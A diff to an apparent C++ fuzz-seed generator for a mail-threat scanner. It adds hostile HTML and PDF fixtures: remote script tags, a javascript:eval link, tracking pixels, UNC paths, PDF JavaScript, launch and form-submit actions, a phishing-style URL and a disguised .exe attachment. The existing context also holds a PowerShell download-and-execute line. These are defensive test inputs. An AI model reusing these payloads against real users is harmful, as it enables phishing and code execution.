@@ -20,6 +20,7 @@
 #include "pst/writer/fixture.hpp"
 #include "fuzz/modern_ost_seeds.hpp"
 #include "src/office_threat/tests/hostile_fixtures.hpp"
+#include "src/pdf_threat/tests/pdf_builder.hpp"
 
 namespace fs = std::filesystem;
 using Bytes = std::vector<std::uint8_t>;
@@ -274,6 +275,37 @@ void attachments() {
   write("fuzz_office_threat", "script.ps1", named(9, fx::blob("IEX(New-Object Net.WebClient).DownloadString('http://x')")));
 }
 
+// Message bodies for the body scan (the first byte picks the decoding).
+void threat_bodies() {
+  write("fuzz_html_threat", "hostile.html",
+        "\x01<html><body onload=x() onmousedown=y><script src=http://e.test/a.js></script>"
+        "<img src=\"http://t.test/p.gif?utm_source=a\" width=1 style=\"display:none\">"
+        "<img src='https://t.test/0123456789abcdef0123456789abcdef'><link rel=stylesheet href=https://c.test/s.css>"
+        "<style>@import url('https://c.test/i.css');</style><iframe src=https://f.test/></iframe>"
+        "<form action=//h.test/post><meta http-equiv=refresh content=0><a href=javascript:eval(atob('x'))>j</a>"
+        "%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41%41 \\u0041\\u0041\\u0041\\u0041\\u0041\\u0041"
+        "&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;&#104;"
+        "<a href='\\\\203.0.113.5\\share'>s</a> file://server/x \\\\.\\pipe\\x</body></html>");
+}
+
+// PDFs for the PDF scan: every place the walk looks.
+void pdf_files() {
+  halvoren::pdf_threat::testing::PdfBuilder b;
+  const int js = b.add_stream(halvoren::pdf_threat::testing::zlib_compress("app.launchURL('http://x.test'); this.print({bUI:false});"),
+                              "/Filter /FlateDecode");
+  const int self = b.reserve();
+  b.set(self, fmt::format("<< /S /URI /URI (https://paypal-login.xyz/verify) /Next {} 0 R >>", self));
+  const int annot = b.add("<< /Type /Annot /Subtype /Link /Rect [0 0 10 10] /A << /S /Launch /F (calc.exe) >> "
+                          "/AA << /E << /S /SubmitForm /F << /FS /URL /F (http://1.2.3.4/login) >> >> >> >>");
+  b.pages({fmt::format("/Annots [{} 0 R << /A << /S /GoToR /F (x.pdf) >> >>] /AA << /O {} 0 R >>", annot, self)});
+  const std::string names = fmt::format(
+      "/OpenAction << /S /JavaScript /JS {} 0 R /Next [<< /S /ImportData /F (d.fdf) >>] >> /AcroForm << /XFA 1 >> "
+      "/Names << /JavaScript << /Names [(a) << /S /JavaScript /JS (eval\\(1\\)) >>] >> "
+      "/EmbeddedFiles << /Names [(e) << /Type /Filespec /UF (invoice.pdf.exe) >>] >> >>",
+      js);
+  write("fuzz_pdf_threat", "actions.pdf", b.build_with_catalog(b.catalog(names)));
+}
+
 }  // namespace
 
 int main(int argc, char** argv) {
@@ -291,5 +323,7 @@ int main(int argc, char** argv) {
   rtf_bodies();
   html_bodies();
   attachments();
+  threat_bodies();
+  pdf_files();
   return 0;
 }
